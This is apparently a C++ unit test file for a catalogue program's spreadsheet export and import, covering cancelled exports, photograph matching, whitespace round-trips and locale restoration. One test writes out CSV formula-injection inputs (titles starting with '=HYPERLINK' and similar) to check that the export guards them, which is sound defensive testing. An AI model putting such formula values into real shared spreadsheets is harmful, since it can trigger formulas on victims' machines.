        const auto [code, out] = testsupport::RunPython(script, {Export(format, m_files.filePath(name))});
        ASSERT_EQ(code, 0) << out.toStdString();
        QStringList read;
        for (const auto& row : QJsonDocument::fromJson(out.toUtf8()).array())
            read << row.toArray()[0].toString() + QLatin1Char('|') + row.toArray()[1].toString();
        // ASSERT is used here and in the loop: the size makes the indexing valid, and stopping at
        // the first wrong row keeps a shift by one from producing some 1500 failures.
        ASSERT_EQ(read.size(), kItems);
        for (int i = 0; i < kItems; ++i)
            ASSERT_EQ(read[i].toStdString(), expected[i].toStdString()) << "row " << i + 1;
    }
}

// Cancelled part-way, or refused by the disk part-way (a file-size limit),
// an export leaves the file it was to replace as it was and nothing beside.
TEST_F(LongExportTest, ACancelOrAFailedWritePartWayLeavesTheEarlierFileAndNothingBeside)
{
    // cancel chooses how the export is broken off: by the progress callback if set, otherwise by a
    // limit on the size of the file.
    struct Case {
        const char* name;
        SpreadsheetFormat format;
        bool cancel;
    };
    const Case cases[] = {
        {"XLSX cancelled", SpreadsheetFormat::Xlsx, true}, {"ODS cancelled", SpreadsheetFormat::Ods, true},
        {"CSV cancelled", SpreadsheetFormat::Csv, true},   {"XLSX too large", SpreadsheetFormat::Xlsx, false},
        {"ODS too large", SpreadsheetFormat::Ods, false},  {"CSV too large", SpreadsheetFormat::Csv, false},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.name);
        // A new folder for each case, so whatever is found in it afterwards was left by this
        // export.
        QTemporaryDir folder;
        // The suffix belongs to none of the formats, so the export has to go by options.format,
        // and one name can serve all six cases.
        const QString path = folder.filePath(QStringLiteral("collection.sheet"));
        QFile earlier(path);
        ASSERT_TRUE(earlier.open(QIODevice::WriteOnly));
        earlier.write("the export of last year");
        earlier.close();

        SpreadsheetExport::Options options;
        options.path = path;
        options.format = c.format;
        int reported = 0;
        QString failure;
        try {
            // Well past the header, well short of the sheet.
            std::optional<FileSizeLimit> limit;
            // The optional lives inside the try block, so it is destroyed as soon as the exception
            // leaves the block. The handlers and the checks on the folder below then run without
            // the limit of 32768 bytes.
            if (!c.cancel)
                limit.emplace(32 * 1024);
            // Returning false asks the export to stop. A cancel case returns true up to 749 and
            // false at 750, while the other cases return true throughout, so only the size limit
            // can end them.
            SpreadsheetExport::Run(m_collection, options, [&](int done, int) {
                reported = done;
                return !c.cancel || done < kItems / 2;
            });
            // Reached only if nothing was thrown. The size in the message shows whether the sheet
            // simply fitted under the limit.
            ADD_FAILURE() << "the export went through, " << QFileInfo(path).size() << " bytes";
        } catch (const SpreadsheetExport::Cancelled&) {
            failure = QStringLiteral("cancelled");
        } catch (const platform::ComError& e) {
            failure = e.Description();
        }
        if (c.cancel) {
            EXPECT_EQ(failure, QStringLiteral("cancelled"));
            // The last value reported must be exactly 750. A larger one would mean the export
            // called back again after being told to stop.
            EXPECT_EQ(reported, kItems / 2);
        } else {
            // libxlsxwriter keeps no reason: the read-back finds the workbook cut short.
            EXPECT_TRUE(failure.startsWith(QStringLiteral("Could not write %1: ").arg(path)) &&
                        failure.contains(c.format == SpreadsheetFormat::Xlsx
                                             ? QLatin1String("part of it was not written")
                                             : QLatin1String("File too large")))
                << failure.toStdString();
        }
        // The export may neither empty the old file at the start nor remove it on failure, so its
        // content is compared in full and not just its existence.
        ASSERT_TRUE(earlier.open(QIODevice::ReadOnly));
        EXPECT_EQ(earlier.readAll(), QByteArray("the export of last year"));
        earlier.close();
        // Hidden entries and folders are listed too, so a temporary file with a leading dot or a
        // half-filled folder would be seen beside the old file.
        EXPECT_EQ(QDir(folder.path()).entryList(QDir::Files | QDir::Hidden | QDir::Dirs | QDir::NoDotAndDotDot),
                  QStringList{QStringLiteral("collection.sheet")});
    }
}

}  // namespace

namespace {

// Items whose photographs' names clash: INV-002's second photograph beside
// an item INV-002-2, two items DUP-7, "abc" beside "ABC". Each photograph
// is told apart by its width.
class ExportedPhotographsTest : public SpreadsheetExportTest {
protected:
    void SetUp() override
    {
        SpreadsheetExportTest::SetUp();
        ASSERT_TRUE(QDir().mkpath(Originals()));
        // Item 2 had no photographs from Fill, so the two added here are its only ones: width 10
        // as the default and width 11 as the second.
        const qint32 second = Value(QStringLiteral("SELECT ID FROM Items WHERE InventoryNumber = 'INV-002'")).toInt();
        AddPhotograph(second, true);
        AddPhotograph(second, false);
        // Five more items with one photograph each, widths 12 to 16 in this order. That makes
        // eight items in all and, with the two each of INV-001 and INV-002, nine photographs.
        for (const char* number : {"INV-002-2", "DUP-7", "DUP-7", "abc", "ABC"})
            AddPhotograph(AddItem(QStringLiteral("Item %1").arg(m_items), QString::fromLatin1(number)), true);
    }
    // A folder of their own for these pictures, so a test can take them all away with a single
    // rename.
    QString Originals() const { return m_files.filePath(QStringLiteral("originals")); }
    void AddPhotograph(qint32 item, bool isDefault)
    {
        // The width grows with the number of pictures made so far, which also gives every file a
        // different name, such as "source 10.jpg". JPEG may alter colours but keeps the size of
        // the picture, so the width still identifies a copy.
        const int width = 10 + int(m_widthOf.size());
        const QString path = QDir(Originals()).filePath(QStringLiteral("source %1.jpg").arg(width));
        QImage image(width, 4, QImage::Format_RGB32);
        image.fill(Qt::blue);
        ASSERT_TRUE(image.save(path));
        m_widthOf.insert(path, width);
        Cn().Execute(QStringLiteral("INSERT INTO Photographs (PennetID, Title, Path, Notes, PhotoDescription, "
                                    "DefaultPhoto) VALUES (?, 'p', ?, '(none)', '(none)', ?)"),
                     {item, path, isDefault ? -1 : 0});
    }
    // Each item's photographs' widths by inventory number, the default first.
    QStringList Widths(qint32 collection)
    {
        // Opens the file each row points to, so it shows which picture an item really has and not
        // only the stored path. The default is marked -1 and therefore sorts before 0. An image
        // that cannot be loaded has the width 0, so a test that wants the true widths has to call
        // this while the files are in place.
        QStringList out;
        Cn().ForEachRow(
            QStringLiteral("SELECT i.InventoryNumber, p.Path FROM Photographs p INNER JOIN Items i ON "
                           "i.ID = p.PennetID WHERE i.CollectionID = ? ORDER BY i.ID, p.DefaultPhoto, p.ID"),
            {collection}, [&out](const platform::db::Connection::RowView& row) {
                out << row.Field(0).toString().trimmed() + QLatin1Char(':') +
                           QString::number(QImage(row.Field(1).toString().trimmed()).width());
            });
        return out;
    }
    QHash<QString, int> m_widthOf;
};

// Exported with its photographs and brought back as an update with the
// photograph folder, twice: the catalogue is the same file to the stock
// sqlcipher tool, in every format.
TEST_F(ExportedPhotographsTest, AnExportBroughtBackWithItsPhotographFolderChangesNothing)
{
    const QString before = ToolDump();
    // Makes sure the dump holds real rows. Two failed or empty dumps would also be equal, and the
    // comparison below would then prove nothing.
    ASSERT_TRUE(before.contains(QLatin1String("source 10.jpg"))) << before.toStdString();
    for (const auto& [format, name] : {std::pair{SpreadsheetFormat::Xlsx, QStringLiteral("back.xlsx")},
                                       std::pair{SpreadsheetFormat::Ods, QStringLiteral("back.ods")},
                                       std::pair{SpreadsheetFormat::Csv, QStringLiteral("back.csv")}}) {
        SCOPED_TRACE(name.toStdString());
        SpreadsheetExport::Options options;
        options.path = m_files.filePath(name);
        options.format = format;
        options.locale = QLocale::c();
        options.copyPhotographs = true;
        const auto exported = SpreadsheetExport::Run(m_collection, options, nullptr);
        // Two photographs each for INV-001 and INV-002 and one for each of the five added items.
        ASSERT_EQ(exported.photographsCopied, 9);
        QStringList files = QDir(exported.photographFolder).entryList(QDir::Files);
        // std::sort goes by character code, with capitals before small letters, so "ABC (2).jpg"
        // comes first and "abc.jpg" last, whatever order the directory listing uses.
        std::sort(files.begin(), files.end());
        // INV-002-2.jpg could be INV-002's second or INV-002-2's first, abc.jpg abc's or ABC's.
        EXPECT_EQ(files, (QStringList{QStringLiteral("ABC (2).jpg"), QStringLiteral("DUP-7 (2).jpg"),
                                      QStringLiteral("DUP-7.jpg"), QStringLiteral("INV-001-2.jpg"),
                                      QStringLiteral("INV-001.jpg"), QStringLiteral("INV-002-2 (2).jpg"),
                                      QStringLiteral("INV-002-2 (3).jpg"), QStringLiteral("INV-002.jpg"),
                                      QStringLiteral("abc.jpg")}));
        // The second round starts from whatever the first one left, so a change that only shows on
        // a repeated import is caught as well.
        for (int round = 1; round <= 2; ++round) {
            SCOPED_TRACE(round);
            const auto result = ImportInto(m_collection, options.path, QLocale::c(), exported.photographFolder);
            // The stored originals still exist, so the copies in the folder must not be linked as
            // additional photographs.
            EXPECT_EQ(result.photographsLinked, 0);
            EXPECT_EQ(result.unchanged, m_items);
            EXPECT_EQ(ToolDump().toStdString(), before.toStdString());
        }
    }
}

// The originals gone (the sheet and its folder on another computer): each
// item takes the copies of its own photographs, and no other item's; a copy
// two items could claim is reported, not guessed.
TEST_F(ExportedPhotographsTest, CopiesReplaceMissingOriginalsOnlyForTheirOwnItems)
{
    // Taken before the originals are moved, since afterwards these paths no longer lead to a
    // picture and the widths would read 0.
    const QStringList widths = Widths(m_collection);
    SpreadsheetExport::Options options;
    options.path = m_files.filePath(QStringLiteral("moved.xlsx"));
    options.copyPhotographs = true;
    const auto exported = SpreadsheetExport::Run(m_collection, options, nullptr);
    // This takes away only the seven pictures made by AddPhotograph. The two of INV-001 lie
    // outside this folder and stay where they were.
    ASSERT_TRUE(QDir().rename(Originals(), Originals() + QStringLiteral(" gone")));
    for (const QString& original : m_widthOf.keys())
        ASSERT_FALSE(QFileInfo::exists(original));

    const qint32 empty = qint32(testsupport::AddCollectionRows(Cn(), QStringLiteral("Moved"), 4, 4));
    platform::spreadsheet::SpreadsheetFile file(options.path);
    // The import is set up here and not through ImportInto, because that helper counts the
    // problems expected below as failures and updates matching items instead of adding them.
    SpreadsheetImport import(empty, file.ReadSheet(0));
    import.GuessMapping();
    import.Settings().duplicates = SpreadsheetImport::Duplicates::AddAsNew;
    import.Settings().addNewListValues = true;
    import.Settings().photographFolder = exported.photographFolder;
    import.Prepare();
    // Rows are numbered as in the sheet, with the header as row 1. INV-001 is therefore row 2,
    // INV-002 row 3, INV-003 (which has no photographs) row 4, and the five added items are rows 5
    // to 9.
    QStringList missing;
    for (const auto& p : import.Problems())
        if (p.kind == SpreadsheetImport::ProblemKind::MissingPhotograph)
            missing << QString::number(p.row);
    // The rows of INV-002 (its second), INV-002-2, DUP-7 twice, abc and ABC.
    EXPECT_EQ(missing, (QStringList{QStringLiteral("3"), QStringLiteral("5"), QStringLiteral("6"), QStringLiteral("7"),
                                    QStringLiteral("8"), QStringLiteral("9")}));
    // Of the nine photographs six are reported above, which leaves the two of INV-001 and the
    // default of INV-002, whose copy INV-002.jpg no other item can claim.
    EXPECT_EQ(import.Run(nullptr).photographsLinked, 3);
    // The photographs that came back are each their own item's, in their order.
    const QStringList back = Widths(empty);
    EXPECT_EQ(back, (QStringList{widths[0], widths[1], widths[2]}));
    // Confirms that the first three entries really belong to INV-001 and INV-002, so the
    // comparison above is about the items it is meant for.
    EXPECT_TRUE(widths[0].startsWith(QLatin1String("INV-001:")) && widths[2].startsWith(QLatin1String("INV-002:")))
        << widths.join(QLatin1Char(' ')).toStdString();
}

// A collector's own folder of photographs named after inventory numbers:
// each row takes the files only it can claim, whatever their letter case;
// a file two rows could claim goes to neither, and the preview says so.
TEST_F(ExportedPhotographsTest, PhotographsByInventoryNumberGoToTheOnlyItemThatCanClaimThem)
{
    const QString folder = m_files.filePath(QStringLiteral("camera"));
    ASSERT_TRUE(QDir().mkpath(folder));
    // Nine files in mixed order and letter case. INV-020-2.jpg could be the second picture of
    // INV-020 or the first of INV-020-2, whereas INV-020-2-2.jpg can only be the second of
    // INV-020-2.
    for (const char* name : {"inv-010.JPG", "INV-010-3.jpg", "INV-010-2.jpg", "INV-020.jpg", "INV-020-2.jpg",
                             "INV-020-2-2.jpg", "abc.jpg", "DUP-7.jpg", "INV_9.jpg"})
        Picture(QDir(folder).filePath(QString::fromLatin1(name)));
    const qint32 fresh = qint32(testsupport::AddCollectionRows(Cn(), QStringLiteral("Camera"), 4, 4));
    SpreadsheetImport import(fresh, TextSheet({{QStringLiteral("Inventory number")},
                                               {QStringLiteral("INV-010")},
                                               {QStringLiteral("INV-020")},
                                               {QStringLiteral("INV-020-2")},
                                               {QStringLiteral("abc")},
                                               {QStringLiteral("ABC")},
                                               {QStringLiteral("DUP-7")},
                                               {QStringLiteral("DUP-7")},
                                               {QStringLiteral("INV/9")}}));
    import.GuessMapping();
    import.Settings().duplicates = SpreadsheetImport::Duplicates::AddAsNew;
    import.Settings().photographFolder = folder;
    import.Prepare();
    // Problems of every kind are collected, so the comparison also shows that there are no others.
    // The section between the first pair of quotation marks in the message is the file name,
    // giving for example "3 INV-020-2.jpg" for INV-020 in sheet row 3.
    QStringList contested;
    for (const auto& p : import.Problems())
        contested << QStringLiteral("%1 %2").arg(p.row).arg(p.text.section(QLatin1Char('"'), 1, 1));
    EXPECT_EQ(contested, (QStringList{QStringLiteral("3 INV-020-2.jpg"), QStringLiteral("4 INV-020-2.jpg"),
                                      QStringLiteral("5 abc.jpg"), QStringLiteral("6 abc.jpg"),
                                      QStringLiteral("7 DUP-7.jpg"), QStringLiteral("8 DUP-7.jpg")}));
    // Nine files less the three contested ones: INV-020-2.jpg, abc.jpg and DUP-7.jpg.
    EXPECT_EQ(import.Run(nullptr).photographsLinked, 6);
    QStringList linked;
    Cn().ForEachRow(QStringLiteral("SELECT i.InventoryNumber, p.Path FROM Photographs p INNER JOIN Items i ON i.ID = "
                                   "p.PennetID WHERE i.CollectionID = ? ORDER BY p.ID"),
                    {fresh}, [&linked](const platform::db::Connection::RowView& row) {
                        linked << row.Field(0).toString().trimmed() + QLatin1Char(' ') +
                                      QFileInfo(row.Field(1).toString().trimmed()).fileName();
                    });
    // INV-010 gets its files as plain, -2, -3, although -3 was created before -2, so the order
    // follows the number in the name. INV/9 finds INV_9.jpg because its slash is replaced in the
    // same way as in an export.
    EXPECT_EQ(linked, (QStringList{QStringLiteral("INV-010 inv-010.JPG"), QStringLiteral("INV-010 INV-010-2.jpg"),
                                   QStringLiteral("INV-010 INV-010-3.jpg"), QStringLiteral("INV-020 INV-020.jpg"),
                                   QStringLiteral("INV-020-2 INV-020-2-2.jpg"), QStringLiteral("INV/9 INV_9.jpg")}));
}

}  // namespace

namespace {

// Texts with blanks and line breaks at their ends, as the collector typed
// or pasted them.
const QStringList kBlankEnded = {QStringLiteral("  Two spaces before and after  "), QStringLiteral("Tab after\t"),
                                 QStringLiteral("\nA line break before and two after\n\n"),
                                 QStringLiteral("\n\tBreak and tab before, break and space after\n "),
                                 QStringLiteral("Plain")};

// Reads the title and notes of every row, as "title|notes", with a program
// nobody here wrote: openpyxl, odfpy or Python's CSV reader by the file's
// suffix, or Gnumeric's ssconvert (which writes them out as CSV) when asked.
QStringList ReadOutside(const QString& path, bool gnumeric)
{
    // The script chooses its reader by the suffix and, for CSV, takes the delimiter that occurs
    // more often in the header. For ODS it walks the paragraph nodes itself, because runs of
    // blanks, tabs and line breaks are stored there as elements of their own and not as plain
    // characters.
    QString read = path;
    if (gnumeric) {
        // The added suffix ends in .csv, so the script reads ssconvert's output with the CSV
        // reader even when the exported file was a workbook.
        read = path + QStringLiteral(".gnumeric.csv");
        // LC_ALL=C keeps the result independent of the language of the machine the test runs on. A
        // failed conversion is reported with the tool's own error text.
        const testsupport::ToolRun run =
            testsupport::SpawnTool(QStringLiteral("/usr/bin/env"),
                                   {QStringLiteral("LC_ALL=C"), QStringLiteral("ssconvert"),
                                    QStringLiteral("--export-type=Gnumeric_stf:stf_csv"), path, read},
                                   QString(), QByteArray(), true);
        EXPECT_EQ(run.code, 0) << run.error.toStdString();
    }
    const QString script = QStringLiteral(R"(
import sys, json, csv
path = sys.argv[1]
if path.endswith(".xlsx"):
    import openpyxl
    rows = [["" if v is None else str(v) for v in row]
            for row in openpyxl.load_workbook(path).worksheets[0].iter_rows(values_only=True)]
elif path.endswith(".ods"):
    from odf.opendocument import load
    from odf.table import Table, TableRow, TableCell
    from odf.text import P
    from odf.element import Text, Element
    def text(node):
        out = ""
        for n in node.childNodes:
            if n.nodeType == n.TEXT_NODE:
                out += n.data
            elif n.qname[1] == "s":
                out += " " * int(n.getAttribute("c") or 1)
            elif n.qname[1] == "tab":
                out += "\t"
            elif n.qname[1] == "line-break":
                out += "\n"
            else:
                out += text(n)
        return out
    rows = [["\n".join(text(p) for p in c.getElementsByType(P)) for c in tr.getElementsByType(TableCell)]
            for tr in load(path).spreadsheet.getElementsByType(Table)[0].getElementsByType(TableRow)]
else:
    with open(path, newline="", encoding="utf-8-sig") as f:
        header = f.readline()
        f.seek(0)
        rows = list(csv.reader(f, delimiter=";" if header.count(";") > header.count(",") else ","))
title, notes = rows[0].index("Model"), rows[0].index("Notes")
print(json.dumps([r[title] + "|" + r[notes] for r in rows[1:]]))
)");
    const auto [code, out] = testsupport::RunPython(script, {read});
    EXPECT_EQ(code, 0) << out.toStdString();
    QStringList rows;
    for (const auto& row : QJsonDocument::fromJson(out.toUtf8()).array())
        rows << row.toString();
    return rows;
}

// Blanks and line breaks at a text's ends go out in every format, under the
// desktop's language whatever it is, and openpyxl, odfpy, Python's CSV
// reader and Gnumeric read them back as they are stored.
TEST_F(SpreadsheetExportTest, TextsGoOutWholeWithTheirBlanksAndLineBreaks)
{
    Cn().Execute(QStringLiteral("DELETE FROM Photographs"));
    Cn().Execute(QStringLiteral("DELETE FROM Items"));
    // The rows were deleted behind AddItem's back, so the count has to be reset by hand before it
    // starts counting again.
    m_items = 0;
    QStringList expected;
    for (qsizetype i = 0; i < kBlankEnded.size(); ++i) {
        // Each title is the next text in the list and the last one wraps round, so item 4 has
        // kBlankEnded[0] as its title and "Plain" as its notes. Every text is thereby tried in
        // both columns.
        const QString& title = kBlankEnded[(i + 1) % kBlankEnded.size()];
        // As a catalogue of the earlier program holds them: the item's record trims what it saves.
        Cn().Execute(QStringLiteral("UPDATE Items SET Title = ?, GeneralNotes = ? WHERE ID = ?"),
                     {title, kBlankEnded[i], AddItem(QStringLiteral("x"), QStringLiteral("B-%1").arg(i))});
        expected << title + QLatin1Char('|') + kBlankEnded[i];
    }
    // Copies the present default before the loop replaces it. The last statement of the test puts
    // it back.
    const QLocale saved;
    for (const QLocale& locale :
         {QLocale::c(), QLocale(QLocale::German, QLocale::Germany), QLocale(QLocale::French, QLocale::France)}) {
        SCOPED_TRACE(locale.name().toStdString());
        QLocale::setDefault(locale);
        struct Case {
            SpreadsheetFormat format;
            const char* name;
            bool plain;
        };
        for (const Case& c :
             {Case{SpreadsheetFormat::Xlsx, "blanks.xlsx", false}, Case{SpreadsheetFormat::Ods, "blanks.ods", false},
              Case{SpreadsheetFormat::Csv, "blanks.csv", false},
              Case{SpreadsheetFormat::Csv, "blanks-plain.csv", true}}) {
            SCOPED_TRACE(c.name);
            // The locale's name is part of the file name, so the passes do not overwrite one
            // another and a failing file can be told by its name.
            const QString path = Export(c.format, locale.name() + QLatin1String(c.name), locale, c.plain);
            // The rows are joined into one string, so a lost, added or changed row fails in a
            // single comparison that shows the complete text.
            EXPECT_EQ(ReadOutside(path, false).join(QLatin1Char('~')).toStdString(),
                      expected.join(QLatin1Char('~')).toStdString());
            // Gnumeric reads a CSV file by commas alone (the German and French
            // files are by semicolons, unless their numbers are plain).
            if (c.format != SpreadsheetFormat::Csv || c.plain || locale.decimalPoint() == QLatin1String(".")) {
                // Under the C locale all four files are read by Gnumeric too. Under German and
                // French the CSV file with local numbers is left out, so ten of the twelve files
                // get this second reading.
                EXPECT_EQ(ReadOutside(path, true).join(QLatin1Char('~')).toStdString(),
                          expected.join(QLatin1Char('~')).toStdString());
            }
        }
    }
    QLocale::setDefault(saved);
}

// Every character that makes a spreadsheet read a CSV text as a formula,
// written out here rather than taken from the guard: each such title goes
// out behind an apostrophe, as Python's CSV reader finds in the file.
TEST_F(SpreadsheetExportTest, EveryCharacterThatStartsAFormulaIsGuardedInCsv)
{
    Cn().Execute(QStringLiteral("DELETE FROM Photographs"));
    Cn().Execute(QStringLiteral("DELETE FROM Items"));
    m_items = 0;
    // The tab and the carriage return are here because a text can begin with them too. They are
    // the reason the titles are set by SQL below: saving through CItem would trim them off.
    const QStringList starts = {QStringLiteral("="), QStringLiteral("+"),  QStringLiteral("-"),
                                QStringLiteral("@"), QStringLiteral("\t"), QStringLiteral("\r")};
    for (const QString& start : starts)
        Cn().Execute(
            QStringLiteral("UPDATE Items SET Title = ?, GeneralNotes = 'n' WHERE ID = ?"),
            {start + QStringLiteral("HYPERLINK(\"http://x.example\")"), AddItem(QStringLiteral("x"), QString())});
    const QString path = Export(SpreadsheetFormat::Csv, QStringLiteral("starts.csv"));
    const QStringList read = ReadOutside(path, false);
    // Checked first so that a title broken into two rows, as an unquoted carriage return would do,
    // stops the test before the rows are compared one by one.
    ASSERT_EQ(read.size(), starts.size());
    for (qsizetype i = 0; i < starts.size(); ++i)
        EXPECT_EQ(read[i].toStdString(),
                  ("'" + starts[i] + QStringLiteral("HYPERLINK(\"http://x.example\")|n")).toStdString())
            << "the character " << int(starts[i][0].unicode());
}

}  // namespace

namespace {

// A workbook whose writing fails on a full disk leaves the thread printing
// numbers as it did before, in the desktop's language: the C locale the
// writer takes for its numbers is given back however it ends.
TEST_F(LongExportTest, AFailedWorkbookLeavesTheThreadsNumbersAsTheyWere)
{
    for (const char* language : {"de_DE.UTF-8", "fr_FR.UTF-8"}) {
        SCOPED_TRACE(language);
        // Only the number category is taken from the language; the mask leaves the other
        // categories as in the C locale. A null result means the system lacks the locale, and the
        // ASSERT below then ends the test before any thread state has changed.
        const locale_t desktop = newlocale(LC_NUMERIC_MASK, language, locale_t(nullptr));
        ASSERT_NE(desktop, locale_t(nullptr)) << "the locale is not installed";
        // uselocale affects the calling thread alone and returns the locale it replaces, which is
        // kept so that it can be put back at the end.
        const locale_t before = uselocale(desktop);
        // Prints 0.75 through the C library, so the decimal sign shows the locale in force on this
        // thread at that moment: a comma for German and French, a full stop for C.
        const auto printed = [] {
            std::array<char, 16> text{};
            std::snprintf(text.data(), text.size(), "%.2f", 0.75);
            return std::string(text.data());
        };
        // Shows that the locale really took effect. Without this, a thread that had been printing
        // with a full stop all along would make the later check meaningless.
        ASSERT_EQ(printed(), "0,75");
        SpreadsheetExport::Options options;
        options.path = m_files.filePath(QStringLiteral("full-%1.xlsx").arg(QLatin1String(language).left(2)));
        QString failure;
        try {
            // Declared inside the try block, so the limit ends before the handler and the checks
            // run.
            const FileSizeLimit disk(32 * 1024);
            SpreadsheetExport::Run(m_collection, options, nullptr);
        } catch (const platform::ComError& e) {
            failure = e.Description();
        }
        // Makes sure the export failed in the writing of the workbook. If it had succeeded,
        // failure would be empty and the check on the numbers would say nothing about the failing
        // path.
        EXPECT_TRUE(failure.contains(QLatin1String("part of it was not written"))) << failure.toStdString();
        // "0.75" here would mean that the C locale set for the writing had been left in place when
        // the export ended with an exception.
        EXPECT_EQ(printed(), "0,75");
        // The earlier locale has to be put back before freelocale, since freeing a locale that a
        // thread is still using is undefined behaviour.
        uselocale(before);
        freelocale(desktop);
    }
}

}  // namespace
